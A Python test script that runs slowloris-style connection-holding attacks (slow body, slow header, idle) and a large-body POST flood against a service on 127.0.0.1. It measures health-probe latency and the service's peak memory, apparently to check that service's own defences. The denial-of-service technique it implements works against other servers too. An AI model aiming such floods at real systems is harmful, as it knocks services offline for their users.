#!/usr/bin/env python3
"""Attacks on the loopback service, and what a fresh client meets meanwhile.

Usage:
  attack.py hold --port P --mode {slow-body,slow-head,idle} --connections N [--tries 20]
  attack.py flood --port P --pid PID [--clients 24] [--megabytes 60] [--kind {health,origin}]

hold: opens N connections that keep the service busy and reopens each one the service closes,
so that about N stay open all the time. slow-body sends a POST head announcing 1,000,000 bytes,
then one body byte every 4 s; slow-head sends a request line, then one header byte every 4 s;
idle sends nothing. Once they are open, a fresh client asks GET /api/v1/health `--tries` times,
0.5 s apart, each on a new connection, and the time to its whole answer is reported (median and
max; an answer not there within 10 s counts as a failure).

flood: `--clients` concurrent POSTs whose heads are refused (health: POST /api/v1/health without
the interface header, answered 403 ui_only; origin: POST /api/sync with a foreign Origin, 403
bad_origin), each sending its whole body of `--megabytes` MB (decimal) unless the service ends
the connection first. Reports the service's VmHWM (peak resident memory, /proc/PID/status)
before and after, the highest VmRSS sampled every 10 ms, and how many clients read an answer.
"""
import argparse
import os
import selectors
import socket
import statistics
import sys
import threading
import time

TRICKLE_SECONDS = 4.0


def connect(port, timeout=10.0):
    s = socket.create_connection(("127.0.0.1", port), timeout=timeout)
    s.setsockopt(socket.IPPROTO_TCP, socket.TCP_NODELAY, 1)
    return s


def read_answer(s, deadline):
    """Reads one whole answer framed by Content-Length; returns (status, bytes) or None."""
    data = b""
    while True:
        head_end = data.find(b"\r\n\r\n")
        if head_end >= 0:
            head = data[:head_end].decode("latin-1")
            length = 0
            for line in head.split("\r\n")[1:]:
                name, _, value = line.partition(":")
                if name.strip().lower() == "content-length":
                    length = int(value.strip())
            if len(data) >= head_end + 4 + length:
                return int(head.split(" ")[1]), data
        left = deadline - time.monotonic()
        if left <= 0:
            return None
        s.settimeout(left)
        try:
            chunk = s.recv(65536)
        except (socket.timeout, OSError):
            return None
        if not chunk:
            return None
        data += chunk


def probe(port):
    """Seconds to a fresh client's whole health answer, or None when it failed or took > 10 s."""
    start = time.monotonic()
    deadline = start + 10.0
    try:
        s = connect(port, timeout=10.0)
    except OSError:
        return None
    try:
        s.sendall(
            b"GET /api/v1/health HTTP/1.1\r\nHost: 127.0.0.1:%d\r\nConnection: close\r\n\r\n" % port
        )
        answer = read_answer(s, deadline)
    except OSError:
        answer = None
    finally:
        s.close()
    if answer is None or answer[0] != 200:
        return None
    return time.monotonic() - start


class Holder:
    """Keeps about `count` attacking connections open, reopening those the service closes."""

    def __init__(self, port, mode, count):
        self.port = port
        self.mode = mode
        self.count = count
        self.selector = selectors.DefaultSelector()
        self.sockets = set()
        self.reopened = 0
        self.failed_opens = 0
        self.stop = threading.Event()
        host = b"Host: 127.0.0.1:%d\r\n" % port
        if mode == "slow-body":
            self.opening = (
                b"POST /api/v1/upload HTTP/1.1\r\n" + host +
                b"X-Murmel: ui\r\nContent-Type: application/json\r\nContent-Length: 1000000\r\n\r\n"
            )
            self.drip = b"x"
        elif mode == "slow-head":
            self.opening = b"GET /api/v1/health HTTP/1.1\r\n" + host + b"X-Slow: "
            self.drip = b"a"
        else:
            self.opening = b""
            self.drip = b""

    def open_one(self):
        try:
            # Short: a service that stopped accepting leaves a full backlog, where a connection
            # waits for the retry of its SYN.
            s = connect(self.port, timeout=1.0)
            if self.opening:
                s.sendall(self.opening)
            s.setblocking(False)
        except OSError:
            self.failed_opens += 1
            return False
        self.sockets.add(s)
        self.selector.register(s, selectors.EVENT_READ)
        return True

    def drop(self, s):
        self.selector.unregister(s)
        self.sockets.discard(s)
        s.close()

    def open_all(self, budget=30.0):
        deadline = time.monotonic() + budget
        while len(self.sockets) < self.count and time.monotonic() < deadline:
            self.open_one()

    def run(self):
        next_drip = time.monotonic() + TRICKLE_SECONDS
        while not self.stop.is_set():
            for key, _ in self.selector.select(timeout=0.2):
                s = key.fileobj
                try:
                    chunk = s.recv(65536)
                except BlockingIOError:
                    continue
                except OSError:
                    chunk = b""
                if not chunk:  # closed by the service (deadline, refusal or cap): open another
                    self.drop(s)
                    if self.open_one():
                        self.reopened += 1
            now = time.monotonic()
            if self.drip and now >= next_drip:
                for s in list(self.sockets):
                    try:
                        s.send(self.drip)
                    except OSError:
                        pass
                next_drip = now + TRICKLE_SECONDS
            while len(self.sockets) < self.count and not self.stop.is_set():
                if not self.open_one():
                    break
                self.reopened += 1

    def close(self):
        for s in list(self.sockets):
            self.drop(s)


def hold(args):
    holder = Holder(args.port, args.mode, args.connections)
    start = time.monotonic()
    holder.open_all()
    opened_in = time.monotonic() - start
    thread = threading.Thread(target=holder.run, daemon=True)
    thread.start()
    time.sleep(1.0)
    times, failures, open_counts = [], 0, []
    for _ in range(args.tries):
        open_counts.append(len(holder.sockets))
        took = probe(args.port)
        if took is None:
            failures += 1
        else:
            times.append(took * 1000)
        time.sleep(0.5)
    holder.stop.set()
    thread.join()
    holder.close()
    med = "%.1f ms" % statistics.median(times) if times else "-"
    worst = "%.1f ms" % max(times) if times else "-"
    print(
        "%-9s %6d connections (%d-%d open while probing, opened in %.1f s, %d reopened): "
        "health median %s, max %s over %d tries, %d failed or over 10 s"
        % (args.mode, args.connections, min(open_counts), max(open_counts), opened_in,
           holder.reopened, med, worst, len(times), failures)
    )


def memory_kb(pid, field):
    with open("/proc/%d/status" % pid) as status:
        for line in status:
            if line.startswith(field + ":"):
                return int(line.split()[1])
    return 0


def flood(args):
    size = args.megabytes * 1000 * 1000
    if args.kind == "health":
        head = b"POST /api/v1/health HTTP/1.1\r\nHost: 127.0.0.1:%d\r\n" % args.port
    else:
        head = (b"POST /api/sync HTTP/1.1\r\nHost: 127.0.0.1:%d\r\nX-Murmel: ui\r\n"
                b"Origin: http://attacker.example\r\n" % args.port)
    head += b"Content-Type: application/json\r\nContent-Length: %d\r\n\r\n" % size
    chunk = b"x" * (1024 * 1024)
    answers, sent_total = [], []
    lock = threading.Lock()

    def client():
        sent = 0
        status = None
        try:
            s = connect(args.port, timeout=30.0)
            s.sendall(head)
            while sent < size:
                s.sendall(chunk[: min(len(chunk), size - sent)])
                sent += min(len(chunk), size - sent)
            answer = read_answer(s, time.monotonic() + 10.0)
            status = answer[0] if answer else None
            s.close()
        except OSError:
            # The service ended the connection before the whole body was sent; the answer may
            # still be readable.
            try:
                answer = read_answer(s, time.monotonic() + 2.0)
                status = answer[0] if answer else None
            except Exception:
                pass
        with lock:
            answers.append(status)
            sent_total.append(sent)

    hwm_before = memory_kb(args.pid, "VmHWM")
    rss_before = memory_kb(args.pid, "VmRSS")
    peak_rss = rss_before
    threads = [threading.Thread(target=client) for _ in range(args.clients)]
    start = time.monotonic()
    for t in threads:
        t.start()
    while any(t.is_alive() for t in threads):
        peak_rss = max(peak_rss, memory_kb(args.pid, "VmRSS"))
        time.sleep(0.01)
    took = time.monotonic() - start
    hwm_after = memory_kb(args.pid, "VmHWM")
    statuses = {}
    for a in answers:
        statuses[a] = statuses.get(a, 0) + 1
    print(
        "flood %-6s %d x %d MB: VmHWM %.1f MB before, %.1f MB after; VmRSS %.1f MB before, "
        "highest sampled %.1f MB; body sent per client %.1f-%.1f MB; answers %s; %.1f s"
        % (args.kind, args.clients, args.megabytes, hwm_before / 1024, hwm_after / 1024,
           rss_before / 1024, peak_rss / 1024, min(sent_total) / 1e6, max(sent_total) / 1e6,
           ", ".join("%s: %d" % (k, v) for k, v in sorted(statuses.items(), key=str)), took)
    )


def main():
    parser = argparse.ArgumentParser()
    sub = parser.add_subparsers(dest="command", required=True)
    h = sub.add_parser("hold")
    h.add_argument("--port", type=int, required=True)
    h.add_argument("--mode", choices=["slow-body", "slow-head", "idle"], required=True)
    h.add_argument("--connections", type=int, required=True)
    h.add_argument("--tries", type=int, default=20)
    f = sub.add_parser("flood")
    f.add_argument("--port", type=int, required=True)
    f.add_argument("--pid", type=int, required=True)
    f.add_argument("--clients", type=int, default=24)
    f.add_argument("--megabytes", type=int, default=60)
    f.add_argument("--kind", choices=["health", "origin"], default="health")
    args = parser.parse_args()
    if args.command == "hold":
        hold(args)
    else:
        flood(args)
    sys.stdout.flush()
    os._exit(0)  # daemon threads may still hold sockets


if __name__ == "__main__":
    main()
